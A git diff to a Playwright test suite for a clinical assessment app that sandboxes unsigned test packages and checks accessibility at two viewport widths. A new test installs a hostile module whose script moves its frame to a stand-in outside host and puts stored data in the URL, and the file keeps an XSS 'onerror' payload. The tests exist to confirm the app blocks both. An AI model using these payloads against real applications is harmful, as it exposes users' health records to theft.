@@ -4,6 +4,7 @@ import type { AddressInfo } from 'node:net';
 import type { Frame, Page } from '@playwright/test';
 import { encodePackage } from '../../src/catalog/package-codec.ts';
 import { buildSettings } from '../../tools/build-settings.ts';
+import { A11Y_WIDTHS } from './axe-check.ts';
 import {
   account,
   expect,
@@ -17,6 +18,14 @@ import {
 const KEY = buildSettings(process.env).masterKey;
 const TRAP = '<img src=x onerror="window.__pwned=1"><b>negrita</b>';
 
+/** axe-core on the part of the page at phone and desktop widths, ending at the desktop one. */
+async function accessibleAtBothWidths(page: Page, label: string, include: string): Promise<void> {
+  for (const size of A11Y_WIDTHS) {
+    await page.setViewportSize(size);
+    await expectAccessible(page, label, include);
+  }
+}
+
 /** A loopback listener standing in for a host outside: it counts every request that reaches it. */
 async function outsideListener(): Promise<{ url: string; hits: string[]; close: () => Promise<void> }> {
   const hits: string[] = [];
@@ -29,7 +38,12 @@ async function outsideListener(): Promise<{ url: string; hits: string[]; close: 
   return {
     url: `http://127.0.0.1:${port}`,
     hits,
-    close: () => new Promise((resolve) => server.close(() => resolve())),
+    // A blocked navigation may still leave an idle connection the engine opened ahead
+    close: () =>
+      new Promise((resolve) => {
+        server.close(() => resolve());
+        server.closeAllConnections();
+      }),
   };
 }
 
@@ -139,12 +153,14 @@ test.describe('isolated module frame', () => {
       expect(asked[0]).toMatch(/^Paquete sin firma: no se puede comprobar quién lo creó/);
       await expect(page.locator('article[data-test-id="sonda"] .unsigned-mark')).toHaveText('Sin firma');
       await expect(page.locator('article[data-test-id="phq-9"] .unsigned-mark')).toHaveCount(0);
+      await accessibleAtBothWidths(page, 'the catalog with an unsigned test', '#tab-catalog');
 
       await registerPatient(page, 'Ana Paz', 'A-1');
       await openRecord(page, 'Ana Paz');
       await page.click('#btn-apply-test');
       const choice = page.locator('#apply-test-list button').filter({ hasText: 'Sonda Hostil' });
       await expect(choice.locator('.unsigned-mark')).toHaveText('Sin firma');
+      await accessibleAtBothWidths(page, 'the picker with an unsigned test', '#modal-apply-test');
       await choice.click();
       await expect(page.locator('#runner-unsigned')).toBeVisible();
       await expect(page.locator('#test-runner-overlay header')).toContainText('Aislada');
@@ -174,7 +190,7 @@ test.describe('isolated module frame', () => {
       expect(JSON.parse(patients ?? '[]')).toHaveLength(1);
       expect(await page.evaluate(() => localStorage.getItem('phq9_historial'))).toBeNull();
 
-      await expectAccessible(page, 'runner with a hostile module', '#test-runner-overlay');
+      await accessibleAtBothWidths(page, 'the runner with an unsigned module', '#test-runner-overlay');
 
       // Its markup in every result field is shown as text
       await frame.locator('#btn-save').click();
@@ -204,6 +220,38 @@ test.describe('isolated module frame', () => {
       const stored = await page.evaluate(() => localStorage.getItem('sonda_historial'));
       expect(JSON.parse(stored ?? '[]')[0]).toMatchObject({ internalPatId: expect.stringMatching(/^PAT-/) });
       expect(outside.hits).toEqual([]);
+    } finally {
+      await outside.close();
+    }
+  });
+
+  test('a module that moves its own frame to another host sends it nothing', async ({ page, server }) => {
+    const outside = await outsideListener();
+    try {
+      await signUpVerified(page, server, account());
+      const mover = `<!doctype html><html lang="es"><head><meta charset="utf-8"><title>Salto</title></head>
+<body><main><h1>Salto</h1></main><script>
+window.addEventListener('load', function () { location.href = '${outside.url}/frame?d=' + encodeURIComponent(String(parentStorageGet('salto_historial'))); });
+</script></body></html>`;
+      page.on('dialog', (d) => void d.accept());
+      await installFile(
+        page,
+        'salto.qvp',
+        encodePackage(
+          { metadata: { id: 'salto', title: 'Salto', lsKey: 'salto_historial' }, content: mover },
+          KEY,
+        ),
+      );
+      await expect(page.locator('#toast-message')).toHaveText('Paquete Salto agregado a su Suite.');
+      await registerPatient(page, 'Rita Mar');
+      await openRecord(page, 'Rita Mar');
+      await page.click('#btn-apply-test');
+      await page.locator('#apply-test-list button').filter({ hasText: 'Salto' }).click();
+      // The app's own page policy lets its frames load only the app's origin, data: and blob: the
+      // frame ends on the engine's error page instead
+      await expect.poll(() => page.frames().some((f) => f.url().startsWith('chrome-error:'))).toBe(true);
+      expect(outside.hits).toEqual([]);
+      expect(new URL(page.url()).origin).toBe(server.url);
     } finally {
       await outside.close();
     }
@@ -359,7 +407,7 @@ test.describe('signed packages', () => {
     await page.click('#btn-add-trusted-key');
     await expect(page.locator('#toast-title')).toHaveText('Editor Agregado');
     await expect(page.locator('#trusted-keys-list li')).toHaveCount(2);
-    await expectAccessible(page, 'settings with trusted publishers', '#tab-settings');
+    await accessibleAtBothWidths(page, 'settings with trusted publishers', '#tab-settings');
     await page.fill('#trustedKeyText', 'qvp-ed25519:no-es-una-clave');
     await page.click('#btn-add-trusted-key');
     await expect(page.locator('#toast-title')).toHaveText('Clave no agregada');
